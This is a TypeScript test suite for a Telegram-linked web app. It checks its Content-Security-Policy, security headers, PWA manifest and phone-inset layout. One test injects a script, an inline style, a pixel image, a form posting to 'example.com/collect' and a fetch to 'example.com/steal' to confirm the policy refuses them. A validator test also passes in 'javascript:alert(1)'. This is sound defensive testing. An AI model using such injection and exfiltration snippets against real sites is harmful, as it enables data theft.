import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { readFileSync } from 'node:fs';
import path from 'node:path';
import { test } from 'node:test';

import {
  buildImageHosts,
  headersFile,
  imageHostsOf,
  metaContentSecurityPolicy,
  POLICY_MARK,
  responseHeaders,
  styleHashesOf,
  withPolicy,
} from '../scripts/web_policy';
import { browserTest, expectText } from './harness';
import { BUILT_API_ORIGIN } from './harness_env';

/**
 * The web build as a site: its security policy (what a release ships is what
 * every browser test runs under), the headers documented beside it, and what
 * makes it an installable app.
 */

const dist = process.env.E2E_DIST ?? path.resolve(__dirname, '..', 'dist-e2e', 'last');

/** What the build's policy allows besides its origin and API: its image hosts and its own styles. */
function builtExtras() {
  const html = readFileSync(path.join(dist, 'index.html'), 'utf8');
  return { imageHosts: buildImageHosts(), styleHashes: styleHashesOf(html) };
}

test('the policy step refuses a page without its mark, and writes one meta tag', () => {
  assert.throws(() => withPolicy('<html><head></head></html>', 'https://api.zembra.uz'), /mark/);
  const page = withPolicy(`<head>${POLICY_MARK}<title>x</title></head>`, 'https://api.zembra.uz/');
  assert.equal(
    page,
    '<head><meta http-equiv="Content-Security-Policy" content="' +
      "default-src 'self'; script-src 'self'; connect-src 'self' https://api.zembra.uz; " +
      "img-src 'self' https://api.zembra.uz; " +
      "style-src 'self' 'sha256-47DEQpj8HBSa+/TImW+5JCeuQeRkm5NMpJWZG3hSuFU='; font-src 'self'; " +
      "object-src 'none'; base-uri 'none'; form-action 'none'" +
      '" /><title>x</title></head>',
  );
  assert.throws(() => withPolicy(POLICY_MARK, 'javascript:alert(1)'), /http/);
});

test("inline styles: only the page's own style elements, by hash, never unsafe-inline", () => {
  const css = 'body { margin: 0; }';
  const page = withPolicy(`<head>${POLICY_MARK}<style id="a">${css}</style></head>`, 'https://a.b');
  const hash = createHash('sha256').update(css).digest('base64');
  const empty = createHash('sha256').update('').digest('base64');
  assert.match(
    page,
    new RegExp(`style-src 'self' 'sha256-${escape(hash)}' 'sha256-${escape(empty)}';`),
  );
  const built = readFileSync(path.join(dist, 'index.html'), 'utf8');
  const styles = [...built.matchAll(/<style\b[^>]*>([\s\S]*?)<\/style>/g)];
  assert.ok(styles.length >= 2, 'the fonts and the reset');
  for (const [, text] of styles) {
    const h = createHash('sha256').update(text).digest('base64');
    assert.ok(built.includes(`'sha256-${h}'`), "each of the page's style elements is allowed");
  }
  assert.doesNotMatch(readFileSync(path.join(dist, '_headers'), 'utf8'), /unsafe-inline/);
  assert.doesNotMatch(built, /unsafe-inline/);
});

test('pictures come from the app, its API and the image hosts the build names, nowhere else', () => {
  assert.deepEqual(imageHostsOf(undefined), []);
  assert.deepEqual(imageHostsOf(' CDN.zembra.uz, t.me,, https://x.example, a..b, -a.example '), [
    'cdn.zembra.uz',
    't.me',
  ]);
  const policy = metaContentSecurityPolicy('https://api.zembra.uz', {
    imageHosts: ['cdn.zembra.uz', 't.me'],
  });
  assert.match(
    policy,
    /; img-src 'self' https:\/\/api\.zembra\.uz https:\/\/cdn\.zembra\.uz https:\/\/t\.me;/,
  );
  assert.doesNotMatch(policy, /img-src[^;]*(https:(?!\/\/)|data:|\*)/);
});

test("the headers beside the build: the policy with frame-ancestors, and a payment site's others", () => {
  const written = readFileSync(path.join(dist, '_headers'), 'utf8');
  assert.equal(written, headersFile(BUILT_API_ORIGIN, builtExtras()));
  // Only Telegram's web client may frame the app (as a Mini App); X-Frame-Options cannot name it.
  assert.match(
    written,
    new RegExp(
      `Content-Security-Policy: ${escape(metaContentSecurityPolicy(BUILT_API_ORIGIN, builtExtras()))}; frame-ancestors https://web\\.telegram\\.org\n`,
    ),
  );
  assert.match(written, /\n {2}Strict-Transport-Security: max-age=63072000; includeSubDomains\n/);
  assert.match(written, /\n {2}Referrer-Policy: no-referrer\n/);
  assert.match(written, /\n {2}X-Content-Type-Options: nosniff\n/);
  assert.match(
    written,
    /\n {2}Permissions-Policy: camera=\(\), microphone=\(\), geolocation=\(\)\n/,
  );
  assert.doesNotMatch(written, /X-Frame-Options/i);
});

/**
 * The policy is put into a regular expression, where the dots of a host name would otherwise match
 * any character. Being a function declaration, it can be used by the test above it.
 */
function escape(text: string): string {
  return text.replace(/[.*+?^${}()|[\]\\]/g, '\\$&');
}

browserTest('the served page carries the policy of a release, for its own backend', async (b) => {
  const { page, baseUrl } = b;
  await b.open('/');
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  // The build's marker origin is served as the sandbox's own: the policy is the release's.
  assert.equal(policy, metaContentSecurityPolicy(baseUrl, builtExtras()));
  assert.equal(await page.locator('meta[http-equiv="Content-Security-Policy"]').count(), 1);
  // The sandbox serves the build with the headers of its _headers file, as a host would.
  const res = await fetch(`${baseUrl}/`);
  for (const [name, value] of responseHeaders(baseUrl, builtExtras())) {
    assert.equal(res.headers.get(name), value, name);
  }
  // It comes first in the served head, before anything it governs.
  const html = await res.text();
  assert.match(
    html,
    /<head>\s*<meta charset="utf-8" \/>\s*<meta http-equiv="Content-Security-Policy"/,
  );
  assert.equal(await page.locator('meta[name="referrer"]').getAttribute('content'), 'no-referrer');
  assert.equal(await page.locator('meta[name="theme-color"]').getAttribute('content'), '#0C0918');
  assert.match(
    (await page.locator('meta[name="viewport"]').getAttribute('content')) ?? '',
    /viewport-fit=cover/,
  );
});

browserTest(
  'the policy is in force: an injected script, style, picture, form and foreign request are refused',
  async (b) => {
    const { page } = b;
    await b.open('/');
    await expectText(page, 'Telegram orqali kirish', 15_000);
    const ran = await page.evaluate(async () => {
      const w = window as unknown as { injected?: boolean };
      const s = document.createElement('script');
      s.textContent = 'window.injected = true';
      document.head.appendChild(s);
      const fetched = await fetch('https://example.com/steal').then(
        () => true,
        () => false,
      );
      const img = document.createElement('img');
      const loaded = new Promise<boolean>((r) => {
        img.onload = () => r(true);
        img.onerror = () => r(false);
      });
      img.src = 'https://example.com/pixel.png';
      document.body.appendChild(img);
      const form = document.createElement('form');
      form.action = 'https://example.com/collect';
      form.method = 'post';
      form.target = '_blank';
      document.body.appendChild(form);
      form.submit();
      const style = document.createElement('style');
      style.textContent = 'body { visibility: hidden; }';
      document.head.appendChild(style);
      const styled = getComputedStyle(document.body).visibility === 'hidden';
      style.remove();
      const image = await loaded;
      await new Promise((r) => setTimeout(r, 100));
      img.remove();
      form.remove();
      return { script: w.injected === true, fetched, image, styled };
    });
    assert.deepEqual(ran, { script: false, fetched: false, image: false, styled: false });
    const refused = b.cspViolations.splice(0);
    assert.ok(
      refused.some((v) => v.startsWith('script-src')),
      `an inline script refusal, got ${refused.join('; ')}`,
    );
    assert.ok(
      refused.some((v) => v.startsWith('connect-src') && v.includes('example.com')),
      `a connect refusal, got ${refused.join('; ')}`,
    );
    assert.ok(
      refused.some((v) => v.startsWith('img-src') && v.includes('example.com')),
      `an image refusal, got ${refused.join('; ')}`,
    );
    assert.ok(
      refused.some((v) => v.startsWith('style-src')),
      `an inline style refusal, got ${refused.join('; ')}`,
    );
    assert.ok(
      refused.some((v) => v.startsWith('form-action')),
      `a form refusal, got ${refused.join('; ')}`,
    );
  },
);

browserTest(
  'the app installs: manifest, icons from its artwork, standalone, portrait',
  async (b) => {
    const { page, baseUrl } = b;
    await b.open('/');
    const href = await page.locator('link[rel="manifest"]').getAttribute('href');
    assert.equal(href, '/manifest.json');
    const res = await fetch(`${baseUrl}${href}`);
    assert.equal(res.status, 200);
    const manifest = (await res.json()) as Record<string, unknown> & {
      icons: { src: string; sizes: string; type: string; purpose?: string }[];
    };
    assert.equal(manifest.name, 'Zembra');
    assert.equal(manifest.short_name, 'Zembra');
    assert.equal(manifest.display, 'standalone');
    assert.equal(manifest.orientation, 'portrait');
    assert.equal(manifest.theme_color, '#0C0918');
    assert.equal(manifest.background_color, '#0C0918');
    assert.equal(manifest.start_url, '/');
    for (const icon of manifest.icons) {
      const png = Buffer.from(await (await fetch(`${baseUrl}${icon.src}`)).arrayBuffer());
      // The first byte of a PNG file is not a letter; the three after it spell PNG.
      assert.equal(png.subarray(1, 4).toString('latin1'), 'PNG', icon.src);
      // The PNG header stores width at byte 16 and height at byte 20, both big-endian. The real
      // dimensions must equal the declared ones, such as 512x512.
      const [w, h] = [png.readUInt32BE(16), png.readUInt32BE(20)];
      assert.equal(`${w}x${h}`, icon.sizes, icon.src);
    }
    // Also rules out an empty icon list, which the loop above would accept.
    assert.ok(manifest.icons.some((i) => i.sizes === '512x512' && i.purpose === 'maskable'));

    // Chromium's own verdict.
    const cdp = await page.context().newCDPSession(page);
    const { errors } = (await cdp.send('Page.getAppManifest')) as { errors: unknown[] };
    assert.deepEqual(errors, []);
    const { installabilityErrors } = (await cdp.send('Page.getInstallabilityErrors')) as {
      installabilityErrors: { errorId: string }[];
    };
    // The test browser's private profile is the only thing that stands in the way.
    assert.deepEqual(
      installabilityErrors.map((e) => e.errorId).filter((id) => id !== 'in-incognito'),
      [],
    );
  },
);

browserTest('installed on a phone with a notch, the pages keep clear of its insets', async (b) => {
  const { page } = b;
  await b.signIn();
  const cdp = await page.context().newCDPSession(page);
  // What a standalone app on a notched phone reports (viewport-fit=cover lets the page see it).
  await cdp.send(
    'Emulation.setSafeAreaInsetsOverride' as never,
    {
      insets: { top: 47, bottom: 34, left: 0, right: 0 },
    } as never,
  );
  await b.open('/');
  const hub = page.getByTestId('shell-tab-home');
  await hub.getByTestId('hub-tile-pubgm').waitFor({ state: 'visible', timeout: 15_000 });
  const content = await hub.getByTestId('zb-page-content').boundingBox();
  const padTop = await hub
    .getByTestId('zb-page-content')
    .evaluate((el) => parseFloat(getComputedStyle(el).paddingTop));
  assert.ok(content);
  assert.equal(padTop, 47);
  // The bottom bar's own bar ends 8 above the inset.
  const bar = await page.getByTestId('shell-nav').boundingBox();
  assert.ok(bar);
  // The bar reaches down to the edge of the 844-high window, covering the inset itself; its
  // content is kept clear by inner padding of 34 + 8 = 42.
  assert.equal(Math.round(bar.y + bar.height), 844);
  const barInner = await page
    .getByTestId('shell-nav')
    .evaluate((el) => parseFloat(getComputedStyle(el.firstElementChild as Element).paddingBottom));
  assert.equal(barInner, 34 + 8);
  await b.screenshot('standalone-insets-hub');

  await hub.getByTestId('hub-tile-pubgm').click();
  await page.getByTestId('player-id').filter({ visible: true }).fill('51221257198');
  await page.getByText('Tekshirish', { exact: true }).filter({ visible: true }).click();
  await page.getByTestId('verified-row').filter({ visible: true }).waitFor();
  await page.getByTestId('pack-60').filter({ visible: true }).click();
  const dock = await page.getByTestId('zb-page-dock').filter({ visible: true }).boundingBox();
  // boundingBox gives null for an element that is not drawn, so its presence is asserted before
  // the arithmetic: the dock has to end at 844 − 38 = 806.
  assert.ok(dock);
  // The dock floats 4 above the inset.
  assert.equal(Math.round(844 - (dock.y + dock.height)), 34 + 4);
  // Only the screenshot needs this pause; the measurements are already done.
  await page.waitForTimeout(500);
  await b.screenshot('standalone-insets-game');
});
